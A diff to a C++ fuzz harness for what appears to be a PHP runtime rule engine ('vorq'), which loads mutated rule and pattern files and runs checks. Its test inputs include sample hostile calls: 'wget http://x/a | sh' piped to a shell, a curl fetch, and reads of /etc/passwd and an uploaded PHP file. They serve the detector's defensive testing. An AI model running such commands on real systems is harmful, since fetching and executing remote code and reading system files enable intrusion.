@@ -2,12 +2,17 @@
 // per-script rule files (the script list and the rule files, as storage
 // files and as images) and the compiled exclude-list pattern. The first
 // input byte chooses which installed file the rest of the input replaces;
-// the others stay as made by make-storage. For the pattern only its 64-byte
-// header is taken from the input: the loader checks the header, and PCRE
-// offers no way to check compiled code, which is trusted as installed (a
-// damaged code section does crash pcre_exec). Then the rules are loaded, the
-// per-script rules of two scripts and of "*" are looked up through the
-// chain, and the exclude-list check runs: no crash, no sanitizer report.
+// the others stay as made by make-storage. A storage file chosen is
+// installed without its image, which the loader would otherwise take first;
+// its input may carry edit operations after its area, and an image's too
+// (see fuzz_load.h), so the fuzzer gets past the checksum to the pointer
+// checks. For the pattern only its 64-byte header is taken from the input:
+// the loader checks the header, and PCRE offers no way to check compiled
+// code, which is trusted as installed (a damaged code section does crash
+// pcre_exec). Then the rules are loaded and exercised with a current script
+// that has per-script rules, one that has none and "*" (the chains, the
+// request-init chain, the function report), and the exclude-list check
+// runs: no crash, no sanitizer report.
 #include <fcntl.h>
 #include <sys/stat.h>
 #include <unistd.h>
@@ -20,11 +25,13 @@
 #include <string>
 #include <vector>
 
+#include "fuzz_load.h"
 #include "vorq.h"
 
 namespace {
 
 namespace fs = std::filesystem;
+using fuzz_load::watched_call;
 
 const char *const FIXTURES = FUZZ_FIXTURES_DIR "/runtime/script-files";
 
@@ -89,22 +96,16 @@ const installation &scratch() {
     return inst;
 }
 
-void set_params(std::initializer_list<const char *> params) {
-    vorq_free_func_params_new();
-    for (const char *p : params) vorq_add_func_param_new(p, static_cast<int>(std::strlen(p)));
-}
-
-volatile size_t sink;
-
-void check(const char *script, const char *func, const char *buffer, std::initializer_list<const char *> params) {
-    vorq_set_cur_php_fname(script, nullptr, 0);
-    set_params(params);
-    char buf[64];
-    std::snprintf(buf, sizeof buf, "%s", buffer);
-    vorq_check_result r;
-    vorq_check_chain(nullptr, &r, 1, func, buf, static_cast<int>(std::strlen(buf)), 0, 0);
-    sink = sink + static_cast<size_t>(r.rule_id) + (r.description != nullptr ? std::strlen(r.description) : 0);
-}
+// Calls that reach the per-script rules of the fixture (a detection with a
+// parameter expression for /var/www/a.php, a file-operation rule for "*")
+// and the storage's own rules.
+constexpr watched_call CALLS[] = {
+    {"system", "e|i|", {"wget http://x/a | sh", nullptr, nullptr}},
+    {"exec", "e|", {"curl -s http://x/b", "out", nullptr}},
+    {"fopen", "f|", {"/etc/passwd", "r", nullptr}},
+    {"fopen", "f|e|", {"/etc/hosts", nullptr, nullptr}},
+    {"include", "i|", {"/var/www/uploads/x.php", nullptr, nullptr}},
+};
 
 }  // namespace
 
@@ -113,6 +114,10 @@ extern "C" int LLVMFuzzerTestOneInput(const uint8_t *data, size_t size) {
     const installation &inst = scratch();
     const size_t chosen = data[0] % inst.files.size();
     const size_t pattern = inst.files.size() - 1;  // "pd-combined-compiled" sorts last
+    // A storage file's image sorts right after it ("X" and "Xdump").
+    const std::string chosen_name = inst.files[chosen].target.filename().string();
+    const bool storage_file = chosen != pattern && chosen_name.size() > 4 &&
+                              chosen_name.compare(chosen_name.size() - 4, 4, "dump") != 0;
     for (size_t i = 0; i < inst.files.size(); ++i) {
         const installed_file &f = inst.files[i];
         if (i == chosen && i == pattern) {
@@ -120,11 +125,18 @@ extern "C" int LLVMFuzzerTestOneInput(const uint8_t *data, size_t size) {
             constexpr size_t HEADER = 64;
             std::memcpy(bytes.data(), data + 1, std::min({size - 1, HEADER, bytes.size()}));
             if (size - 1 < HEADER) bytes.resize(size - 1);  // a short input is a cut file
-            write_all(f.target, bytes.data(), bytes.size());
+            fuzz_load::write_file(f.target, bytes);
         } else if (i == chosen) {
-            write_all(f.target, data + 1, size - 1);
+            std::vector<uint8_t> bytes(data + 1, data + size);
+            if (storage_file)
+                fuzz_load::edit_storage_file(bytes);
+            else
+                fuzz_load::edit_image(bytes);
+            fuzz_load::write_file(f.target, bytes);
+        } else if (storage_file && i == chosen + 1) {
+            unlink(f.target.c_str());
         } else {
-            write_all(f.target, f.original.data(), f.original.size());
+            fuzz_load::write_file(f.target, f.original);
         }
     }
     // The pattern file's time moves forward every run, so it is read again.
@@ -137,16 +149,17 @@ extern "C" int LLVMFuzzerTestOneInput(const uint8_t *data, size_t size) {
     vorq_copy_options o{storage.c_str(), nullptr};
     if (vorq_make_global_copy(&o) == 0) {
         vorq_load_exclude_list(nullptr);
-        // Each script twice: the second lookup answers from the caches.
+        // Each script twice: the second round answers from the caches.
         for (int round = 0; round < 2; ++round) {
-            check("/var/www/a.php", "system", "e|i|", {"wget http://x/a | sh"});
-            check("/var/www/a.php", "fopen", "f|", {"/etc/passwd", "r"});
-            check("/var/www/other.php", "fopen", "f|e|", {"/etc/hosts"});
+            fuzz_load::run_calls(CALLS, "/var/www/a.php");
+            fuzz_load::run_calls(CALLS, "/var/www/other.php");
         }
         static const char star[] = "*";
-        sink = sink + (vorq_get_script_rules(star, star) != nullptr);
-        set_params({"/var/www/wp-admin/upgrade.php", "/tmp/x"});
-        sink = sink + static_cast<size_t>(vorq_check_exclude_list());
+        fuzz_load::sink = fuzz_load::sink + (vorq_get_script_rules(star, star) != nullptr);
+        vorq_free_func_params_new();
+        for (const char *p : {"/var/www/wp-admin/upgrade.php", "/tmp/x"})
+            vorq_add_func_param_new(p, static_cast<int>(std::strlen(p)));
+        fuzz_load::sink = fuzz_load::sink + static_cast<size_t>(vorq_check_exclude_list());
         vorq_free_queue();
         vorq_free_global_copy();
     }
